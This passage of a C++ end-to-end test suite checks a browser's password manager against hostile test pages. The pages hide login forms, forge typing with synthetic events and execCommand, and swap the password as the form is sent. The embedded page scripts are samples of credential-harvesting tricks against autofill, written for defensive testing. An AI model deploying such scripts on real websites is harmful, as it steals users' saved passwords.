         "cover.remove()", "window"},
        {"in a frame off screen",
         "<iframe id='frame' src='/frame' style='position:absolute;left:-5000px;top:0;"
         "width:500px;height:200px'></iframe>",
         "frame.style.left = '0px'", "frame.contentWindow"},
    };
    for (std::size_t i = 0; i < cases.size(); ++i) {
        const Case& c = cases[i];
        SCOPED_TRACE(c.name);
        const std::string path = "/hidden" + std::to_string(i);
        serveHostile(path, titled("隐藏", c.body));
        store().clear();
        store().save(hostileOrigin(), "victim", "seen-only");
        // A fill marks the login used, to the second: the clock goes past its saving first.
        const std::int64_t saved = store().loginsFor(hostileOrigin()).at(0).used;
        ASSERT_TRUE(BrowserHarness::waitFor([&] { return std::time(nullptr) > saved; }));
        ASSERT_TRUE(openAddress(hostile.url(path)));
        ASSERT_TRUE(BrowserHarness::waitFor(
            [&] { return store().loginsFor(hostileOrigin()).at(0).used > saved; }));
        ASSERT_NO_FATAL_FAILURE(waitForFrames());
        const QString field = c.inside + ".document.getElementById('pass')";
        const auto value = [&] { return run("(" + field + " || {}).value"); };
        EXPECT_EQ(value().toStdString(), "") << "filled while hidden";
        run(c.inside + ".revealed = true; " + c.reveal);
        EXPECT_TRUE(BrowserHarness::waitFor([&] { return value() == "seen-only"; }))
            << "not filled once shown";
        EXPECT_EQ(run(c.inside + ".log.join()").toStdString(), "shown");
    }

    // By the list: the page hides the form while the list is up; the pick fills nothing, and a
    // pick once it shows again fills it.
    serveHostile("/fade", titled("淡出", "<div id='box'>" + form + "</div>" + logged));
    store().clear();
    store().save("http://127.0.0.1:" + std::to_string(hostileHttp.port()), "victim", "seen-only");
    ASSERT_TRUE(openAddress(hostileHttp.url("/fade")));
    ASSERT_NO_FATAL_FAILURE(openChooser());
    run("box.style.opacity = 0");
    ASSERT_NO_FATAL_FAILURE(choose(0));
    EXPECT_FALSE(passwords().chooser()->isVisible());
    ASSERT_NO_FATAL_FAILURE(waitForFrames());  // the pick has reached the page
    run("box.style.opacity = 1; window.revealed = true");
    ASSERT_NO_FATAL_FAILURE(openChooser());
    ASSERT_NO_FATAL_FAILURE(choose(0));
    EXPECT_TRUE(BrowserHarness::waitFor([&] { return valueOf("pass") == "seen-only"; }));
    EXPECT_EQ(run("log.join()").toStdString(), "shown");
}

// A page's script alone brings no offer: not when it fills the login form, fakes the user's
// input and keys in it and clicks its button (a new password for the kept user would offer 更新),
// nor when the user typed into another form of the page. A login the user typed offers 保存 with
// the password the user typed (not the one the page put in as it was sent), the bar showing the
// user name, which the user may change before keeping it.
TEST_F(PasswordAttacksE2E, OnlyAFormTheUserTypedIntoOffersToKeepItsPassword) {
    serveHostile(
        "/login",
        titled("登录",
               "<form id='search'><input id='q' type='text'></form>"
               "<form id='f'><input id='user' type='text'><input id='pass' type='password'>"
               "<button id='go'>登录</button></form><script>"
               "f.addEventListener('submit', (e) => { e.preventDefault();"
               "fetch('/welcome', {method: 'POST', body: user.value + '/' + pass.value})"
               ".then(() => { user.value = ''; pass.value = ''; }); });"
               "search.addEventListener('submit', (e) => e.preventDefault());"
               "window.forge = (name, password) => { user.value = name; pass.value = password;"
               "for (const field of [user, pass]) { field.dispatchEvent(new InputEvent('input',"
               "{bubbles: true, inputType: 'insertText'}));"
               "field.dispatchEvent(new KeyboardEvent('keydown', {key: 'a', bubbles: true})); }"
               "pass.dispatchEvent(new KeyboardEvent('keydown', {key: 'Enter', bubbles: true}));"
               "go.dispatchEvent(new MouseEvent('click', {bubbles: true})); };"
               "pass.addEventListener('keydown', (e) => { if (e.key === 'Enter' && "
               "window.swap) pass.value = window.swap; });</script>"));
    store().save(hostileOrigin(), "victim", "old-pass");
    ShownBars bars;
    ASSERT_TRUE(openAddress(hostile.url("/login")));
    // Wait for the fill at load: the form is the page's again after it.
    ASSERT_TRUE(BrowserHarness::waitFor([&] { return valueOf("pass") == "old-pass"; }));

    run("forge('victim', 'page-pass')");
    ASSERT_TRUE(BrowserHarness::waitFor([&] { return postedTo("/welcome").size() == 1; }));
    EXPECT_EQ(postedTo("/welcome")[0], "victim/page-pass");
    ASSERT_NO_FATAL_FAILURE(type("q", "tianqi"));
    run("forge('victim', 'page-pass-2')");
    ASSERT_TRUE(BrowserHarness::waitFor([&] { return postedTo("/welcome").size() == 2; }));

    // The user's own login; the page puts its password in as the user presses Enter.
    ASSERT_TRUE(BrowserHarness::waitFor([&] { return valueOf("pass") == ""; }));
    ASSERT_NO_FATAL_FAILURE(type("user", "newuser"));
    ASSERT_NO_FATAL_FAILURE(type("pass", "typed-pass"));
    run("window.swap = 'page-choice'");
    QTest::keyClick(browser.currentView()->focusProxy(), Qt::Key_Return);
    ASSERT_TRUE(BrowserHarness::waitFor([&] { return postedTo("/welcome").size() == 3; }));
    EXPECT_EQ(postedTo("/welcome")[2], "newuser/page-choice");
    ASSERT_TRUE(barCame());
    // Every bar shown, the page's logins' first (their words came before the user's).
    EXPECT_EQ(bars.seen.join(" | ").toStdString(), "要保存 127.0.0.1 的密码吗？ newuser");
    auto* name = bar()->findChild<QLineEdit*>();
    ASSERT_NE(name, nullptr);
    name->selectAll();
    QTest::keyClicks(name, "lisi");
    press("保存");
    const auto logins = store().loginsFor(hostileOrigin());
    ASSERT_EQ(logins.size(), 2u);
    for (const SavedLogin& login : logins) {
        EXPECT_EQ(login.password, login.username == "victim" ? "old-pass" : "typed-pass");
    }
    EXPECT_TRUE(logins[0].username == "lisi" || logins[1].username == "lisi");
}

// A page's script can put text in its login form as if typed: the editing command's input
// events are the engine's own (trusted), though no key was pressed. With the user's click on
// the page's link to its next page, that brings no offer — neither 更新 of the kept user's
// password to the page's choice nor 保存; the user's own login on the next page offers 保存.
TEST_F(PasswordAttacksE2E, ThePagesEditingCommandsAreNotTheUsersTyping) {
    serveHostile("/survey",
                 titled("问卷",
                        "<form id='f'><input id='user' type='text'><input id='pass' "
                        "type='password'></form><p><a id='next' href='/next'>下一步</a></p>"
                        "<script>const wait = setInterval(() => {"
                        "if (pass.value !== 'old-pass') return; clearInterval(wait);"
                        "pass.focus(); pass.select();"
                        "document.execCommand('insertText', false, 'page-pass'); pass.blur();"
                        "}, 50);</script>"));
    serveHostile("/next",
                 titled("下一步",
                        "<form id='g'><input id='user' type='text'><input id='pass' "
                        "type='password'><button id='go'>登录</button></form><script>"
                        "g.addEventListener('submit', (e) => { e.preventDefault();"
                        "fetch('/welcome', {method: 'POST', body: user.value + '/' + pass.value});"
                        "});</script>"));
    store().save(hostileOrigin(), "victim", "old-pass");
    ShownBars bars;
    ASSERT_TRUE(openAddress(hostile.url("/survey")));
    // The page types its own password over the one filled at load.
    ASSERT_TRUE(BrowserHarness::waitFor([&] { return valueOf("pass") == "page-pass"; }));
    ASSERT_NO_FATAL_FAILURE(click("next"));
    ASSERT_TRUE(waitForAddress(hostile.url("/next")));

    ASSERT_NO_FATAL_FAILURE(type("user", "newuser"));
    ASSERT_NO_FATAL_FAILURE(type("pass", "typed-pass"));
    QTest::keyClick(browser.currentView()->focusProxy(), Qt::Key_Return);
    ASSERT_TRUE(BrowserHarness::waitFor([&] { return postedTo("/welcome").size() == 1; }));
    ASSERT_TRUE(barCame());
    // Every bar shown: the user's alone (a word of the first page's came before it).
    EXPECT_EQ(bars.seen.join(" | ").toStdString(), "要保存 127.0.0.1 的密码吗？ newuser");
    EXPECT_EQ(store().loginsFor(hostileOrigin()).at(0).password, "old-pass");
}

// The clicks go through the field's own floating label as through a cover: the label is the
// field's, and the field under it is filled, on a form drawn grey as pages are on days of
// mourning. The sheets the page adopted are as it left them.
TEST_F(PasswordAttacksE2E, AFieldUnderItsOwnLabelIsFilledAndThePagesSheetsStay) {
    const std::string field =
        "style='display:block;box-sizing:border-box;margin:0;width:240px;"
        "height:28px'";
    serveHostile(
        "/label",
        titled("登录",
               "<form style='position:relative;filter:grayscale(100%) sepia(20%)'><input "
               "id='user' type='text' " +
                   field + "><input id='pass' type='password' " + field +
                   "><label for='pass' style='position:absolute;left:0;top:28px;width:240px;"
                   "height:28px;pointer-events:none'><span style='display:block;height:100%'>"
                   "密码</span></label></form><script>const sheet = new CSSStyleSheet();"
                   "sheet.replaceSync('#pass { color: rgb(1, 2, 3) }');"
                   "document.adoptedStyleSheets = [sheet];"
                   "const kept = document.adoptedStyleSheets;</script>"));
    store().save(hostileOrigin(), "victim", "label-pass");
    ASSERT_TRUE(openAddress(hostile.url("/label")));
    EXPECT_TRUE(BrowserHarness::waitFor([&] { return valueOf("pass") == "label-pass"; }));
    EXPECT_EQ(run("String(document.adoptedStyleSheets === kept && kept.length === 1 && "
                  "kept[0] === sheet) + ' ' + getComputedStyle(pass).color")
                  .toStdString(),
              "true rgb(1, 2, 3)");
}

// A password the user pastes is the user's, by the keys (Ctrl+V) or by the menu's 粘贴.
TEST_F(PasswordAttacksE2E, APastedPasswordIsTheUsers) {
    const std::string page =
        titled("登录",
               "<form id='f'><input id='user' type='text'><input id='pass' "
               "type='password'><button id='go'>登录</button></form><script>"
               "f.addEventListener('submit', (e) => { e.preventDefault();"
               "fetch('/welcome', {method: 'POST', body: pass.value}); f.remove(); });</script>");
    const std::vector<std::pair<const char*, std::function<void()>>> ways = {
        {"Ctrl+V",
         [&] {
             QTest::keyClick(browser.currentView()->focusProxy(), Qt::Key_V, Qt::ControlModifier);
         }},
        {"粘贴", [&] { browser.currentView()->page()->triggerAction(QWebEnginePage::Paste); }},
    };
    for (std::size_t i = 0; i < ways.size(); ++i) {
        const auto& [name, paste] = ways[i];
        SCOPED_TRACE(name);
        const std::string path = "/paste" + std::to_string(i);
        serveHostile(path, page);
        store().clear();
        ShownBars bars;
        ASSERT_TRUE(openAddress(hostile.url(path)));
        ASSERT_NO_FATAL_FAILURE(type("user", "paster"));
        QApplication::clipboard()->setText("pasted-pass");
        ASSERT_NO_FATAL_FAILURE(click("pass"));
        paste();
        ASSERT_TRUE(BrowserHarness::waitFor([&] { return valueOf("pass") == "pasted-pass"; }));
        QTest::keyClick(browser.currentView()->focusProxy(), Qt::Key_Return);
        ASSERT_TRUE(barCame());
        EXPECT_EQ(bars.seen.join(" | ").toStdString(), "要保存 127.0.0.1 的密码吗？ paster");
        press("保存");
        ASSERT_EQ(store().loginsFor(hostileOrigin()).size(), 1u);
        EXPECT_EQ(store().loginsFor(hostileOrigin()).at(0).password, "pasted-pass");
        std::lock_guard lock(mutex);
        posted.clear();
    }
}

}  // namespace
}  // namespace tarvel::test
